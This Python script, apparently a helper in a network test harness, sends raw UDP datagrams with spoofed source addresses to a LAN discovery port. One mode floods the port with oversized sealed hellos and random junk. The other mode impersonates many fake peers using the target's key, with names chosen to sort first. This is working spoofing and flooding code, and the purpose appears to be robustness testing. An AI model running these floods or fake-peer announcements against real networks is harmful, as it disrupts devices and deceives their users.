#!/usr/bin/python3
"""Run on an attacker's host: UDP datagrams to the hello port from made-up source addresses, through
a raw socket (the kernel fills in the IP checksum, length and id). The target routes the made-up
range back through the attacker (`route_range`), so that its neighbour table holds one entry for
the whole range and its own packets to those addresses die at the attacker.

    spoof.py junk TARGET PORT PREFIX COUNT RATE KEY [FIRST]
        COUNT datagrams, each from its own address of PREFIX.0.0/16 (starting with the FIRSTth):
        two thirds hellos sealed with KEY (not the target's), a third junk. RATE datagrams a second
        (0: as fast as possible).
    spoof.py peers TARGET PORT PREFIX PEERS SECONDS KEY
        PEERS made-up devices, each from its own address, announce themselves with KEY (the
        target's) every half second for SECONDS, each hello fresh, as a real machine's would be.

Prints one JSON line when done: {"sent": n, "seconds": s}.
"""
import json
import os
import socket
import struct
import sys
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))


def address(prefix, i):
    # .0 and .255 of each /24 are left out: the range has 254 * 256 addresses.
    return f"{prefix}.{(i // 254) % 256}.{i % 254 + 1}"


def packet(source, target, port, payload):
    udp = struct.pack("!HHHH", 40000, port, 8 + len(payload), 0) + payload
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton(target))
    return ip + udp


def paced(rate):
    """A function to call after each datagram: keeps to `rate` a second (0: no pacing)."""
    start, count = time.monotonic(), [0]

    def step():
        count[0] += 1
        if rate and count[0] % 100 == 0:
            ahead = count[0] / rate - (time.monotonic() - start)
            if ahead > 0:
                time.sleep(ahead)
    return step


def main():
    import functools
    import scene
    scene._cipher = functools.lru_cache(scene._cipher)  # the key is derived once, not per datagram
    seal = scene.seal
    mode, target, port, prefix = sys.argv[1], sys.argv[2], int(sys.argv[3]), sys.argv[4]
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    raw.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    start, sent = time.monotonic(), 0

    def send(source, payload):
        nonlocal sent
        try:
            raw.sendto(packet(source, target, port, payload), (target, 0))
            sent += 1
        except OSError:  # a full send queue: the datagram is lost, as on a busy LAN
            time.sleep(0.0005)

    if mode == "junk":
        count, rate, key = int(sys.argv[5]), float(sys.argv[6]), sys.argv[7]
        first = int(sys.argv[8]) if len(sys.argv) > 8 else 0
        # A few hundred distinct envelopes are enough: every datagram comes from a new address. Each
        # is as large as fits one frame (what waits for the receiver costs the most that way).
        hello = {"type": "hello", "from": "f100d0000000", "port": 47820, "ts": time.time() * 1000, "ver": "2.0"}
        sealed = [seal(key, dict(hello, name=f"Sel {i} " + "x" * 900)) for i in range(300)]
        junk = [os.urandom(1300 + i) for i in range(150)]
        step = paced(rate)
        for i in range(count):
            payload = junk[i % len(junk)] if i % 3 == 2 else sealed[i % len(sealed)]
            send(address(prefix, first + i), payload)
            step()
    else:
        peers, seconds, key = int(sys.argv[5]), float(sys.argv[6]), sys.argv[7]
        end = time.monotonic() + seconds
        while time.monotonic() < end:
            round_start = time.monotonic()
            for i in range(peers):
                # Named to sort before any real machine: pushes go out in name order.
                hello = {"type": "hello", "from": f"fa{i:010x}", "name": f"Aa sahte {i:03}", "port": 47820,
                         "ts": time.time() * 1000, "ver": "2.0"}
                send(address(prefix, i), seal(key, hello))
            time.sleep(max(0.0, 0.5 - (time.monotonic() - round_start)))
    print(json.dumps({"sent": sent, "seconds": round(time.monotonic() - start, 2)}), flush=True)


def route_range(scene, host, prefix, via):
    """Host `host` reaches PREFIX.0.0/16 through the attacker at `via` (one neighbour entry)."""
    scene.lan.run(host, "ip", "route", "replace", f"{prefix}.0.0/16", "via", via, check=True)


if __name__ == "__main__":
    main()
